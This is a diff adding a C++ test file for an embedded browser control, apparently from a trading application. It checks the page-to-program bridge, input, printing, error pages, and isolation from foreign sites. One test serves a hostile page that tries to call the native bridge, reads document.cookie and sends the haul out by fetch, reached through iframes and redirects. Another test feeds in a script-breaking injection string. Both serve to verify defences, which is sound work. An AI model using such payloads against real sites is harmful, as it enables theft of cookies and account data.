@@ -1,0 +1,189 @@
+#include "demo/broker/HttpServer.h"
+#include "libs/web/HtmlCtrl.h"
+#include "libs/web/WebRequest.h"
+#include "platform/file/path.h"
+#include "platform/net/cookies.h"
+#include "platform/testing/app.h"
+#include "platform/testing/drawn.h"
+#include "platform/testing/inject.h"
+#include "platform/web/sanitizer.h"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+
+namespace {
+
+constexpr int LoadMs = 60'000;
+
+// Serves the pages it was given, sends "/go?address" on to that address, and remembers all that it was told.
+class Site {
+public:
+    CString Address(const char* path = "") const { return FormatText("http://127.0.0.1:%d%s", m_server.Port(), path); }
+
+    void Put(const std::string& path, const CString& html)
+    {
+        std::lock_guard guard(m_lock);
+        m_pages[path] = html.Std();
+    }
+
+    bool WasTold(std::string_view text)
+    {
+        std::lock_guard guard(m_lock);
+        return m_told.find(text) != m_told.npos;
+    }
+
+private:
+    broker::HttpReply Answer(const broker::HttpRequest& request)
+    {
+        std::lock_guard guard(m_lock);
+        m_told += request.path + "?" + request.query + " " + request.body + "\n";
+        for (auto& [name, value] : request.headers)
+            m_told += name + ": " + value + "\n";
+        if (request.path == "/go")
+            return { .status = 302, .headers = { { "Location", request.query } } };
+        return { .body = m_pages[request.path], .contentType = "text/html; charset=utf-8" };
+    }
+
+    std::mutex m_lock;
+    std::map<std::string, std::string> m_pages;
+    std::string m_told;
+    broker::HttpServer m_server { 0, [](auto&) { return true; }, [this](auto& request) { return Answer(request); } };
+};
+
+struct Browser : testing::Test, CHtmlExternal {
+    Browser()
+    {
+        SetSessionHosts({ firm.Address() });
+        window.CreateEx(0, nullptr, "", WS_OVERLAPPEDWINDOW | WS_VISIBLE, CRect(0, 0, 400, 300), nullptr, 0);
+        CreateControl();
+        control.SetHtmlExternal(this);
+    }
+    ~Browser() override
+    {
+        window.DestroyWindow();
+        SetSessionHosts({});
+        ClearCookies();
+    }
+
+    void CreateControl() { control.Create({ 0, 0, 400, 300 }, &window, 1, 3, 0, WS_CHILD | WS_VISIBLE); }
+
+    bool Open(const CString& address, const char* headers = nullptr, const char* postData = nullptr)
+    {
+        complete.Empty();
+        control.Navigate(address, 0, nullptr, headers, postData);
+        return app.PumpUntil([this] { return !complete.IsEmpty(); }, LoadMs);
+    }
+
+    CString Ask(const char* function, std::vector<CString> arguments = {})
+    {
+        CString answer = "untouched";
+        control.FireEvent(function, arguments, answer);
+        return answer;
+    }
+
+    void OnDocumentComplete(const CString& address) override { complete = address; }
+    void OnWriteLog(const CString& text) override { log.push_back(text); }
+    void GetTradeHoldings(const CString&, CString& text) override { text = "holdings", ++holdingsRead; }
+    void GetPaneState(int* isActive) override { *isActive = 1; }
+    void DoPaneAction(const CString&) override
+    {
+        control.DestroyWindow();
+        app.PumpUntil([] { return false; }, 300); // as in a dialog
+    }
+
+    TestApp app;
+    Site firm, stranger;
+    CWnd window;
+    CQOHtmlCtrl control;
+    CString complete;
+    std::vector<CString> log;
+    int holdingsRead = 0;
+};
+
+}
+
+TEST_F(Browser, PageAndProgramAnswerEachOtherAtOnce)
+{
+    firm.Put("/", R"html(<title>首頁</title><body style="margin:0"><input style="width:300px;height:100px"
+        oninput="external.OnWriteLog(this.value)" onfocus="external.OnWriteLog('focus')"><script>
+        function Echo(text) { external.OnWriteLog(text); return text + external.GetTradeHoldings('') + (external.GetPaneState() + 1) }</script>)html");
+    ASSERT_TRUE(Open(firm.Address("/"), "X-Once: 1\r\n", "a=b"));
+    EXPECT_TRUE(firm.WasTold("x-once: 1") && firm.WasTold("a=b"));
+    CString title;
+    EXPECT_TRUE(control.GetHtmltagContent("title", title) && title == "首頁");
+
+    CString awkward = "\"');alert(1)//\\\r\n</script>";
+    for (int i = 0; i < 5000; ++i)
+        awkward += "台😀";
+    EXPECT_TRUE(Ask("Echo", { awkward }) == awkward + "holdings2");
+    EXPECT_TRUE(log == std::vector { awkward });
+    EXPECT_EQ(Ask("Missing"), "untouched");
+
+    TestUser user(app);
+    ASSERT_TRUE(app.PumpUntil([&] { return user.Click(control, { 50, 50 }), log.back() == "focus"; }, LoadMs));
+    user.Type("ab1");
+    user.Key(VK_BACK);
+    user.Type("2");
+    EXPECT_TRUE(app.PumpUntil([&] { return log.back() == "ab2"; }, LoadMs)) << log.back();
+
+    auto file = GetTempFolder() + "/page.pdf";
+    EXPECT_TRUE(control.PrintPages({ .file = file }));
+    EXPECT_TRUE(std::filesystem::remove(file.Std()));
+}
+
+TEST_F(Browser, MayCloseWhileItsPageWaitsForAnAnswerAndWhileItPrints)
+{
+    firm.Put("/", R"(<script>function Leave() {
+        external.DoPaneAction();
+        for (const end = Date.now() + 1000; Date.now() < end;);
+    }</script>)");
+    ASSERT_TRUE(Open(firm.Address("/")));
+    control.PostEvent("Leave");
+    EXPECT_FALSE(control.PrintPages({ .file = GetTempFolder() + "/page.pdf" }));
+    EXPECT_FALSE(control.GetSafeHwnd());
+    CreateControl();
+    EXPECT_TRUE(Open(firm.Address("/")));
+}
+
+TEST_F(Browser, AStrangerGetsNeitherTheBridgeNorTheKey)
+{
+    SetCookie(firm.Address(), "RW_COOKIE", "secret");
+    control.SetHeader("RW-COOKIE: secret\r\n");
+    stranger.Put("/attack", R"(<script>
+        const loot = [Object.keys(external).length, prompt('\x01call:["GetTradeHoldings",""]'), document.cookie];
+        const blank = document.documentElement.appendChild(document.createElement('iframe'));
+        loot.push(blank.contentWindow.prompt('\x01call:["GetTradeHoldings",""]'));
+        fetch('/done' + location.search + '=' + loot.join())</script>)");
+    auto attack = stranger.Address("/attack?");
+    firm.Put("/framed",
+        "<iframe src='" + attack + "frame'></iframe><iframe src='/go?" + attack + "framejump'></iframe><img src='/go?"
+            + attack + "picture'>");
+
+    std::pair<CString, const char*> ways[] = { { attack + "direct", "direct" }, { firm.Address("/framed"), "frame" },
+        { firm.Address("/framed"), "framejump" }, { firm.Address("/go?") + attack + "jump", "jump" } };
+    for (auto& [address, way] : ways) {
+        ASSERT_TRUE(Open(address, IsSessionHost(address) ? "ZoltUser: secret\r\n" : nullptr)) << way;
+        auto emptyHanded = FormatText("/done?%s=0,", way);
+        EXPECT_TRUE(app.PumpUntil([&] { return stranger.WasTold(emptyHanded); }, LoadMs)) << way;
+        EXPECT_FALSE(stranger.WasTold("secret")) << way;
+    }
+    EXPECT_EQ(holdingsRead, 0);
+    EXPECT_TRUE(firm.WasTold("rw-cookie: secret") && firm.WasTold("RW_COOKIE=secret"));
+}
+
+TEST_F(Browser, SaysWhenAPageCannotBeHadAndGoesOn)
+{
+    control.Navigate("http://127.0.0.1:1/");
+    auto* view
+        = control.GetTopWindow()->IsWindowVisible() ? control.GetTopWindow() : control.GetTopWindow()->GetNextWindow();
+    EXPECT_TRUE(app.PumpUntil([&] { return ShowsText(*view, "無法顯示網頁，請檢查網址與網路連線。"); }, LoadMs));
+    firm.Put("/", "<script>document.write(external.GetTradeHoldings('') && '好了')</script>");
+    ASSERT_TRUE(Open(firm.Address("/")));
+    EXPECT_EQ(control.GetHtmlDocContent(), "好了");
+
+    control.Navigate("chrome://crash");
+    EXPECT_TRUE(app.PumpUntil([&] { return ShowsText(*view, "網頁意外停止，請重新整理。"); }, LoadMs));
+    ASSERT_TRUE(Open(firm.Address("/")));
+    EXPECT_EQ(control.GetHtmlDocContent(), "好了");
+}
